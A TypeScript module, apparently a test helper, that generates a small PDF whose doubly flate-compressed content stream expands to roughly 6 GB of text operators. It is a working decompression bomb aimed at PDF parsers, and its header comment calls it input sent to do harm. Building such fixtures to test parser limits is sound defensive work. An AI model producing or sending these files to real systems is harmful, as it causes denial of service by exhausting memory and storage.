/** A small PDF that unpacks to more text than anybody can read: what somebody may send to do harm. */
import { constants, deflateRawSync, deflateSync } from "node:zlib";

const PIECE = Buffer.alloc(6 * 1024 * 1024, "(a)Tj ");
const PIECES = 1000;

export function endlessPdf(): Buffer {
  // Pieces that end on a byte can follow each other, and as they are all the same, they pack once more.
  const piece = deflateRawSync(PIECE, { finishFlush: constants.Z_FULL_FLUSH });
  const text = Buffer.concat([Buffer.from([0x78, 0x9c]), ...Array(PIECES).fill(piece)]);
  const content = deflateSync(text).toString("latin1");
  const objects = [
    "<< /Type /Catalog /Pages 2 0 R >>",
    "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
    "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R /Resources << >> >>",
    `<< /Length ${content.length} /Filter [/FlateDecode /FlateDecode] >>\nstream\n${content}\nendstream`,
  ];
  const body = objects.map((object, at) => `${at + 1} 0 obj\n${object}\nendobj\n`).join("");
  return Buffer.from(`%PDF-1.4\n${body}trailer\n<< /Root 1 0 R >>\n%%EOF`, "latin1");
}
